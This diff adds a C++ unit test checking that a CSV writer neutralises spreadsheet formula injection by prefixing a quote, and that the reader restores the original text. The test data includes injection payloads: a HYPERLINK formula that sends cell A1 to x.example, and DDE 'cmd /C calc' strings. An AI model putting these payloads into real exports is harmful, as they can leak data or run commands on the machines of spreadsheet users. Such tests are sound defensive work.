@@ -70,4 +70,46 @@ TEST(CsvReader, WriterQuotesOnlyFieldsThatNeedItAndEndsRecordsWithCrLf)
     EXPECT_EQ(back[0], (QStringList{"plain", "a,b", "say \"hi\"", "two\nlines", "cr\r", ""}));
 }
 
+// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" (or a tab or CR before one)
+// as a formula: such text goes out behind a "'", which the reader takes off again. Numbers,
+// amounts and dates go out as they are.
+TEST(CsvReader, FormulaLikeTextIsWrittenBehindAQuoteAndReadBackAsItWas)
+{
+    const struct {
+        QString cell;
+        QString written;
+    } cases[] = {
+        {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
+         QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"")},
+        {QStringLiteral("+SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'+SUM(1+1)*cmd|' /C calc'!A0")},
+        {QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
+        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
+        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+        {QStringLiteral("\r=1+1"), QStringLiteral("\"'\r=1+1\"")},
+        {QStringLiteral("+44 20 7946 0000"), QStringLiteral("'+44 20 7946 0000")},
+        // Text that already begins with a quote before a formula keeps that quote.
+        {QStringLiteral("'=1+1"), QStringLiteral("''=1+1")},
+        {QStringLiteral("'quoted'"), QStringLiteral("'quoted'")},
+        {QStringLiteral("-"), QStringLiteral("'-")},
+        // Numbers, amounts and dates.
+        {QStringLiteral("-250.00"), QStringLiteral("-250.00")},
+        {QStringLiteral("+12"), QStringLiteral("+12")},
+        {QStringLiteral("-.5"), QStringLiteral("-.5")},
+        {QStringLiteral("-1e+15"), QStringLiteral("-1e+15")},
+        {QStringLiteral("-£2,501.19"), QStringLiteral("\"-£2,501.19\"")},
+        {QStringLiteral("-€40"), QStringLiteral("-€40")},
+        {QStringLiteral("2025-01-31"), QStringLiteral("2025-01-31")},
+        {QStringLiteral("31/01/2025"), QStringLiteral("31/01/2025")},
+        {QStringLiteral("Plain name"), QStringLiteral("Plain name")},
+        {QString(), QString()},
+    };
+    for (const auto& c : cases) {
+        const QString text = format_csv({{c.cell, QStringLiteral("end")}});
+        EXPECT_EQ(text, c.written + QStringLiteral(",end\r\n")) << c.cell.toStdString();
+        const QVector<QStringList> back = parse_csv(text);
+        ASSERT_EQ(back.size(), 1) << c.cell.toStdString();
+        EXPECT_EQ(back.first(), (QStringList{c.cell, QStringLiteral("end")})) << c.cell.toStdString();
+    }
+}
+
 }  // namespace
